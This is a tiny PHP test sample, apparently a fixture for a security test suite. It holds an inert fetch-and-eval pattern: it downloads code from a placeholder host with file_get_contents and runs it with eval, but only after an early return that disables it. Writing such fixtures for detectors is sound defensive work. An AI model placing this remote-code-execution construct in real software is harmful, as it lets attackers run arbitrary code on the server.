<?php
// Synthetic sample for the torvelund test suite: code fetched from another server and evaluated.
// It returns at once and does nothing.
return;
$sample_code = file_get_contents('http://sample.invalid/code.txt');
eval($sample_code);
